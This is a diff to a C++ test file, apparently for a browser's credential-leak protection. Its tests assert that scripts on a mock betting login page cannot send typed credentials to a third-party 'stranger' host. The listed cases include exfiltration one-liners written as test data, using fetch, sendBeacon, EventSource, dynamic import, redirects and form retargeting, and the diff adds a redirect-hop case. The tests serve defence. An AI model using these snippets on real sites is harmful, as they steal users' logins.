@@ -192,7 +192,7 @@ TEST_F(Stranger, GetsNothingWhateverTheTrustedPagesScriptDoes)
          true, 1},
         {"an address whose text changes", "/vote",
          "let n = 0; fetch({toString: () => n++ ? '" + away + "' : this.action}, " + body + "); return false",
-         "", true, 1},
+         "", false, 0},
         {"a submitter aimed at a new window", "/vote",
          "if (window.once) return true; once = true; button.formTarget = '_blank'; button.click(); return "
          "false",
@@ -220,6 +220,7 @@ TEST_F(Stranger, GetsNothingWhileTheCredentialsStandInAPage)
 {
     const QString away = stranger.url("/catch");
     const QString ws = "ws" + away.mid(4);
+    server.mount("/hop", [=](const demo::Request&) { return demo::Reply{.status = 307, .location = away}; });
     const QString page = R"(IPAT　合計金額入力
         <form name="s" method="post" action="/vote">
         <input name="i"><input name="p"><input name="r"><input name="s"><input type="hidden" name="u"></form>
@@ -231,6 +232,7 @@ TEST_F(Stranger, GetsNothingWhileTheCredentialsStandInAPage)
         "new EventSource('" + away + "?i=' + v)",
         "import('" + away + "?i=' + v).catch(() => 0)",
         "navigator.sendBeacon('" + away + "', v)",
+        "fetch('/hop', {method: 'POST', body: v})",
         "location = '" + away + "?i=' + v",
         "s.action = '" + away + "'; s.submit()",
         "fetch('" + stranger.url("/") + "').then(() => location = '" + away + "?i=' + v)",
